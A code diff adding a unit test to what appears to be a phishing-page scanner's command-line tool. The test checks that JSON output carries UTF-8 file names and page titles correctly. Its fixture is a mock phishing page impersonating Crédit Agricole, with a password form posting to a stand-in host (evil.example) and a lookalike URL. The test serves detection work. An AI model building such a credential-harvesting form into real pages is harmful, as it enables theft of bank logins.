@@ -101,6 +101,33 @@ TEST_F(ScanCommand, JsonWithFeatures) {
   EXPECT_NE(run.out.find("\"error\":"), std::string::npos) << run.out;
 }
 
+// JSON readers get the text back: a non-ASCII target and file name are UTF-8, not one escape
+// per byte, and a file name that is not UTF-8 stays valid JSON.
+TEST_F(ScanCommand, JsonCarriesUtf8Text) {
+  const std::string page = Write(
+      "cr\xC3\xA9"
+      "dit.html",
+      "<html><head><title>Cr\xC3\xA9"
+      "dit Agricole - Connexion</title></head><body>"
+      "<form action=\"http://evil.example/p.php\"><input type=password name=p></form></body>"
+      "</html>");
+  CliRun run = RunCli(std::string("scan --json --kb ") + PELMIX_DEFAULT_KB +
+                      " --url http://credit-agricole.evil.example/ '" + page + "'");
+  EXPECT_NE(run.out.find("cr\xC3\xA9"
+                         "dit.html\""),
+            std::string::npos)
+      << run.out;
+  EXPECT_NE(run.out.find("\"target\":\"Cr\xC3\xA9"
+                         "dit_Agricole|"),
+            std::string::npos)
+      << run.out;
+  EXPECT_EQ(run.out.find("\\u00"), std::string::npos) << run.out;
+
+  const std::string latin1 = Write("caf\xE9.html", "<p>x</p>");
+  run = RunCli("scan --json" + Kb() + "'" + latin1 + "'");
+  EXPECT_NE(run.out.find("caf\xEF\xBF\xBD.html\""), std::string::npos) << run.out;
+}
+
 TEST_F(ScanCommand, ListsStdinAndChunks) {
   const std::string a = Write("a.html", kLoginPage);
   const std::string b = Write("b.html", "<p>hi</p>");
